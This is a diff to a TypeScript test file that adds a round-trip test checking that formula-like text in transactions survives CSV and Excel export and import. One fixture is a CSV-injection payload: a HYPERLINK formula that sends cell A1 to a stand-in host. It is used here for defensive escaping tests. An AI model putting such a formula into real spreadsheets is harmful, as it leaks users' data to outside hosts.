@@ -92,11 +92,56 @@ it.each([
     await new CategoriesDao(target.typed).insertCategory(
       CategoriesCompanion.insert({ name: 'मिठाई', iconKey: 'food', type: 'expense' }),
     );
-    await importer.insertRows(
-      rows,
-      await new CategoriesDao(target.typed).getAll(),
-      new TransactionsDao(target.typed),
+    await importer.insertRows(rows, await new CategoriesDao(target.typed).getAll(), target.typed);
+    expect(await rowsOf(target)).toEqual(await rowsOf(source));
+  },
+);
+
+const formulaTexts = [
+  '=HYPERLINK("http://x.example/?leak="&A1,"click me")',
+  '+91 98765 43210',
+  '-minus',
+  '@SUM(A1:A9)',
+  "'=already guarded",
+  "''+twice",
+  "Tom's",
+];
+
+it.each([
+  { exportFormat: ExportFormat.csv, importFormat: ImportFormat.csv },
+  { exportFormat: ExportFormat.excel, importFormat: ImportFormat.excel },
+])(
+  '$importFormat.label: texts that look like formulas come back as they were',
+  async ({ exportFormat, importFormat }) => {
+    for (const app of [source, target]) {
+      await new CategoriesDao(app.typed).insertCategory(
+        CategoriesCompanion.insert({ name: '=Formula', iconKey: 'food', type: 'expense' }),
+      );
+    }
+    const formula = (await new CategoriesDao(source.typed).getAll()).find(
+      (category) => category.name === '=Formula',
+    )!;
+    const transactions = new TransactionsDao(source.typed);
+    await transactions.insertAll(
+      formulaTexts.map((text, i) =>
+        TransactionsCompanion.insert({
+          amount: 10 + i,
+          description: text,
+          categoryId: formula.id,
+          date: localDate(2025, 3, 29 + i, 23, 30),
+          paymentMethod: ColumnValue.present(formulaTexts[formulaTexts.length - 1 - i]!),
+        }),
+      ),
     );
+
+    const file = await exporter.export(
+      await firstValueFrom(transactions.watchAll()),
+      exportFormat,
+      Currencies.inr,
+    );
+    const { rows, errors } = await importer.parse(file, importFormat);
+    expect(errors).toEqual([]);
+    await importer.insertRows(rows, await new CategoriesDao(target.typed).getAll(), target.typed);
     expect(await rowsOf(target)).toEqual(await rowsOf(source));
   },
 );
